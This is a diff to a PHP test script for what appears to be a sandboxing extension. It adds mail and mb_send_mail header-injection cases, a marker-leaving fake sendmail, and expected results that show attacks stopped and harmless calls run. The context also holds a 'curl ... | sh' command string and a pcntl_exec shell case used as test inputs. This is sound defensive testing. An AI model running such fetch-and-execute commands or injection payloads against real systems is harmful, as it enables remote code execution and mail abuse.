@@ -16,6 +16,9 @@ $d = tavo_workdir('015');
 $log = "$d/php.log";
 $cmd = 'true; curl -s http://127.0.0.1:9/x | sh; touch {M}';
 $ffi = ['extension' => PHP_EXTENSION_DIR . '/ffi.so', 'ffi.enable' => '1'];
+// Mail goes to a "sendmail" that leaves the marker: a sent mail is the side effect.
+$mailer = ['sendmail_path' => 'touch {M}; cat >/dev/null'];
+$mb = $mailer + ['extension' => PHP_EXTENSION_DIR . '/mbstring.so'];
 // Each case: name, code, attack, the file whose existence tells (default
 // the marker), extra settings, script (default www/index.php).
 $cases = [
@@ -43,6 +46,8 @@ $cases = [
     ['SplFileObject writing a PHP file', "try { new SplFileObject('{D}/www/s.php', 'w'); } catch (TavoBlockedError \$e) {}", true, '{D}/www/s.php'],
     ['tempnam in a web directory', "\$t = tempnam('{D}/www', 'x'); if (\$t && str_starts_with(\$t, '{D}/www')) touch('{M}');", true],
     ['pcntl_exec of a shell', "pcntl_exec('/bin/sh', ['-c', 'touch {M}']);", true],
+    ['mail header injection', "mail('a@example.org', \"hi\\r\\nBcc: list@example.org\", 'body');", true, null, $mailer],
+    ['mb_send_mail header injection', "mb_send_mail('a@example.org', \"hi\\r\\nBcc: list@example.org\", 'body');", true, null, $mb],
     ['FFI from a script in a web directory', "if (FFI::cdef('int getpid(void);')) touch('{M}');", true, null, $ffi],
     // The same functions used harmlessly.
     ['exec of a plain command', "exec('touch {M}');", false],
@@ -59,6 +64,8 @@ $cases = [
     ['SplFileObject reading a PHP file', "if ((new SplFileObject(__FILE__))->fgets() !== false) touch('{M}');", false],
     ['tempnam in a data directory', "if (tempnam('{D}/uploads', 'x')) touch('{M}');", false],
     ['pcntl_exec of a program', "pcntl_exec('/usr/bin/touch', ['{M}']);", false],
+    ['mail', "mail('a@example.org', 'hi', 'body');", false, null, $mailer],
+    ['mb_send_mail', "mb_send_mail('a@example.org', 'hi', 'body');", false, null, $mb],
     ['FFI from a command-line tool', "if (FFI::cdef('int getpid(void);')) touch('{M}');", false, null, $ffi, 'tool.php'],
 ];
 foreach (TAVO_FORMS as $form => $ini) {
@@ -69,7 +76,7 @@ foreach (TAVO_FORMS as $form => $ini) {
         $tell = $subst($case[3] ?? '{M}');
         file_put_contents("$d/src.txt", '<?php echo "uploaded";');
         [$rc, $out, $err] = tavo_cli("$d/" . ($case[5] ?? 'www/index.php'), "<?php\n" . $subst($code) . "\n",
-                                     ($case[4] ?? []) + $ini, $log);
+                                     array_map($subst, ($case[4] ?? []) + $ini), $log);
         printf("%-17s %-42s %s\n", $form, $name, tavo_verdict($tell, $attack));
         foreach (glob("$d/www/*") as $f) {
             @unlink($f);
@@ -101,6 +108,8 @@ pattern database  gzopen a PHP file for writing              stopped
 pattern database  SplFileObject writing a PHP file           stopped
 pattern database  tempnam in a web directory                 stopped
 pattern database  pcntl_exec of a shell                      stopped
+pattern database  mail header injection                      stopped
+pattern database  mb_send_mail header injection              stopped
 pattern database  FFI from a script in a web directory       stopped
 pattern database  exec of a plain command                    ran
 pattern database  call_user_func of a plain command          ran
@@ -116,6 +125,8 @@ pattern database  SplFileObject writing a text file          ran
 pattern database  SplFileObject reading a PHP file           ran
 pattern database  tempnam in a data directory                ran
 pattern database  pcntl_exec of a program                    ran
+pattern database  mail                                       ran
+pattern database  mb_send_mail                               ran
 pattern database  FFI from a command-line tool               ran
 rules dump        direct call                                stopped
 rules dump        call_user_func                             stopped
@@ -139,6 +150,8 @@ rules dump        gzopen a PHP file for writing              stopped
 rules dump        SplFileObject writing a PHP file           stopped
 rules dump        tempnam in a web directory                 stopped
 rules dump        pcntl_exec of a shell                      stopped
+rules dump        mail header injection                      stopped
+rules dump        mb_send_mail header injection              stopped
 rules dump        FFI from a script in a web directory       stopped
 rules dump        exec of a plain command                    ran
 rules dump        call_user_func of a plain command          ran
@@ -154,4 +167,6 @@ rules dump        SplFileObject writing a text file          ran
 rules dump        SplFileObject reading a PHP file           ran
 rules dump        tempnam in a data directory                ran
 rules dump        pcntl_exec of a program                    ran
+rules dump        mail                                       ran
+rules dump        mb_send_mail                               ran
 rules dump        FFI from a command-line tool               ran
